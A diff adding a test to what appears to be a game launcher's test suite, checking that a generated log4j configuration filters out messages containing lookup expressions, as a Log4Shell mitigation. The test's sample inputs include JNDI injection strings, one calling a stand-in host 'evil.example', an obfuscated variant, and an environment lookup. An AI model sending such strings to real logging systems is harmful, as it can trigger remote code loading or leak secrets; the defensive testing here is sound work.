@@ -8,6 +8,7 @@ import { checkNoLeaks } from "../../helpers/leaks.ts";
 import { makeZip } from "../../helpers/zip.ts";
 import { startMojangFake, type MojangFake } from "../../fakes/mojang.ts";
 import { extractNatives, prepareVersion } from "../../../src/core/launch/prepare.ts";
+import { LOG_CONFIG, LOG_CONFIG_FILE } from "../../../src/core/launch/logConfig.ts";
 import { baseDir } from "../../../src/core/paths.ts";
 import { cancelledError } from "../../../src/core/util/errors.ts";
 import { digestStats } from "../../../src/core/util/digest.ts";
@@ -240,6 +241,35 @@ describe("prepareVersion", () => {
       }
     }
     await prepareVersion("1.20.1", () => {});
+  });
+
+  test("a version that logs through log4j starts with the lookup filter; one without is unchanged", async () => {
+    fake.addVersion({ id: "1.8.9", assets: 3, libraries: [], legacyArguments: true, logging: true });
+    const file = path.join(root, "assets", "log_configs", LOG_CONFIG_FILE);
+    const prepared = await prepareVersion("1.8.9", () => {});
+    assert.deepEqual(prepared.loggingArgs, [`-Dlog4j.configurationFile=${file}`]);
+    const written = fs.readFileSync(file, "utf8");
+    assert.equal(written, LOG_CONFIG);
+    // every event whose message holds a lookup is dropped before any layout formats it
+    const filter = /<RegexFilter regex="([^"]+)" onMatch="DENY" onMismatch="NEUTRAL"\/>/.exec(written);
+    assert.ok(filter, written);
+    const regex = new RegExp(filter[1]!.replace("(?s)", ""), "s");
+    for (const message of ["<Steve> ${jndi:ldap://evil.example/a}", "${${lower:j}ndi:x}", "a\n${env:HOME}"])
+      assert.ok(regex.test(message), message);
+    for (const message of ["Setting user: Steve", "costs $5 {maybe}", "${unclosed"])
+      assert.ok(!regex.test(message), message);
+    // plain lines, as the game writes without a configuration: no XML events on the console
+    assert.doesNotMatch(written, /XMLLayout/);
+    assert.match(
+      written,
+      /<Console name="Console" target="SYSTEM_OUT">\s*<PatternLayout pattern="\[%d\{HH:mm:ss\}\] \[%t\/%level\]: %msg%n"\/>/,
+    );
+
+    const before = fs.statSync(file);
+    await prepareVersion("1.8.9", () => {});
+    assert.equal(fs.statSync(file).ino, before.ino, "an unchanged configuration is not rewritten");
+
+    assert.deepEqual((await prepareVersion("1.20.1", () => {})).loggingArgs, []);
   });
 
   test("a version missing from the manifest fails the preparation", async () => {
